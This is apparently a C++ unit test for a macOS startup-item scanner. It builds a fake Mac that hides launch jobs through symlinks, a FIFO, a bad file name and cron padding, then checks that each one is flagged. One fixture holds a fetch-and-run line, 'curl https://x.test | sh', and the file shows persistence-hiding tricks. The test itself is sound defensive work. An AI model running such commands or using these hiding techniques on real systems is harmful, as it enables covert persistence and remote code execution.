// A mounted Mac made to hide what starts by itself: linked lists and folders, a shell behind a
// link, a job after a megabyte of crontab, a name that is not UTF-8. Each gives an item with its
// reason, and no file outside the Mac's folder is opened.

#include <gtest/gtest.h>
#include <sys/inotify.h>
#include <unistd.h>

#include <algorithm>
#include <stdexcept>
#include <string>
#include <vector>

#include "TarvikCore/verdicts/judge.h"
#include "base/plist.h"
#include "mac-adapters/mac/live_mac.h"
#include "platform/mac_choice.h"
#include "platform/tests/temporary_folder.h"
#include "platform/unique_fd.h"
#include "rimvale-adapters/disk/mac_disk.h"

namespace tarvik {
namespace {

using platform::testing::TemporaryFolder;
using rimvale::ItemPath;
using Kind = Reason::Kind;

// Lays out a Mac's tree in a temporary folder with a folder named outside beside it, takes one
// inventory of it through LiveMac, and looks the items up by path. Each trap is a file or link
// whose item must carry the matching reason. The watch on the outside folder starts after the
// fixtures are written and before the disk is opened, so the test's own writes raise no event.
constexpr const char* kAgents = "Users/ann/Library/LaunchAgents";

std::string job(const std::string& label, const base::PlistArray& arguments) {
  return *base::xmlPlist(base::PlistDictionary{{"Label", label}, {"ProgramArguments", arguments}});
}

// Throws when no item has the path, so the test ends there with the path named. The reference
// points into `items`, which must outlive it.
const StartupItem& itemAt(const std::vector<StartupItem>& items, const std::string& path) {
  const auto found = std::find_if(items.begin(), items.end(), [&](const StartupItem& item) {
    return item.path == ItemPath(path);
  });
  if (found == items.end()) throw std::runtime_error("no item at " + path);
  return *found;
}

bool holds(const StartupItem& item, Kind kind, const std::optional<std::string>& text = {}) {
  return std::any_of(item.facts.begin(), item.facts.end(), [&](const Reason& reason) {
    return reason.kind == kind && (!text || reason.text == text || reason.file == text);
  });
}

TEST(HiddenJobsTest, EveryJobOfAMacMadeToHideThemIsListedAndNothingOutsideIsOpened) {
  const TemporaryFolder outer;
  outer.file("outside/job.plist", job("com.outside.job", {"/bin/true"}));
  const std::string root = outer.at("mac");
  const auto at = [&](const std::string& relative) { return "mac/" + relative; };
  const std::string agents = at(kAgents);

  outer.file(at("bin/bash"), "shell");
  outer.file(at("opt/pkg/job.plist"),
             job("com.pkg.job", {"/usr/local/bin/updater", "-c", "curl https://x.test | sh"}));
  outer.folder(at("usr/local/bin"));
  // Read inside the Mac, this leads to the bin/bash written above, so a job whose program is named
  // updater runs a shell.
  outer.link(at("usr/local/bin/updater"), "/bin/bash");
  outer.link(agents + "/linked.plist", "/opt/pkg/job.plist");
  // Five steps up from LaunchAgents pass Library, ann, Users and the Mac's folder and end in the
  // folder around it, where outside/job.plist exists on the host.
  outer.link(agents + "/out.plist", "../../../../../outside/job.plist");
  // An absolute host path: taken from the Mac's own root it names nothing, hence the reason
  // missing below and not outside.
  outer.link(agents + "/host.plist", outer.at("outside/job.plist"));
  outer.link(agents + "/loop.plist", "loop.plist");
  // A plain open of a FIFO for reading waits for a writer, and none comes here.
  outer.fifo(at("opt/pkg/pipe"));
  outer.link(agents + "/pipe.plist", "/opt/pkg/pipe");
  outer.file(agents + "/bad\xff.plist", job("com.bad.name", {"/bin/true"}));
  outer.file(at("opt/daemons/one.plist"), job("com.x.one", {"/opt/x/one"}));
  outer.folder(at("Library"));
  outer.link(at("Library/LaunchDaemons"), "../opt/daemons");
  // The comment line alone fills 1048576 bytes, so a read that stops at a megabyte never reaches
  // the job after it.
  outer.file(at("usr/lib/cron/tabs/ann"), std::string(1048576, '#') + "\n@reboot /opt/late\n");

  // Every open of a file in the folder beside the Mac's is seen.
  const platform::UniqueFd watch(::inotify_init1(IN_NONBLOCK | IN_CLOEXEC));
  ASSERT_TRUE(watch.valid());
  ASSERT_GE(::inotify_add_watch(watch.get(), outer.at("outside").c_str(), IN_OPEN | IN_ACCESS), 0);

  const platform::MacChoice choice{
      .kind = platform::MacChoice::Kind::mounted, .folder = root, .user = "ann"};
  const LiveMac mac(choice, rimvale::openMacDisk(choice).value());
  const std::vector<StartupItem> items = mac.inventory({}, {}, false).items();

  const std::string home = "/Users/ann/Library/LaunchAgents/";
  const StartupItem& linked = itemAt(items, home + "linked.plist");
  EXPECT_FALSE(linked.unreadable);
  EXPECT_EQ(linked.label, "com.pkg.job");
  EXPECT_TRUE(holds(linked, Kind::linkedSettings));
  EXPECT_TRUE(holds(linked, Kind::linksToSystemTool));
  EXPECT_EQ(linked.interpreter, "bash");
  EXPECT_NE(Judge::verdict(linked, {}).level, Level::normal);

  for (const auto& [name, why] : {std::pair{"out.plist", "outside"},
                                  {"host.plist", "missing"},
                                  {"loop.plist", "loop"},
                                  {"pipe.plist", "notAFile"}}) {
    const StartupItem& item = itemAt(items, home + name);
    EXPECT_TRUE(item.unreadable) << name;
    EXPECT_TRUE(holds(item, Kind::linkedSettings, std::string(why))) << name;
  }
  const StartupItem& misnamed = itemAt(items, home + "bad\xEF\xBF\xBD.plist");
  EXPECT_TRUE(misnamed.unreadable);
  EXPECT_TRUE(holds(misnamed, Kind::couldNotRead, std::string("name")));

  // The item goes by its path behind the link, /opt/daemons, and yet counts as a daemon because
  // Library/LaunchDaemons leads there.
  const StartupItem& daemon = itemAt(items, "/opt/daemons/one.plist");
  EXPECT_EQ(daemon.kind, StartupItem::Kind::daemon);
  EXPECT_TRUE(holds(daemon, Kind::linkedFolder));

  EXPECT_TRUE(std::any_of(items.begin(), items.end(), [](const StartupItem& item) {
    return item.kind == StartupItem::Kind::cron && item.label == "/opt/late";
  }));

  char events[4096];
  // The watch does not block, so with no event waiting read returns -1; a count above zero would
  // mean a file there was opened or read.
  EXPECT_LT(::read(watch.get(), events, sizeof events), 0) << "a file outside the Mac was opened";
}

}  // namespace
}  // namespace tarvik
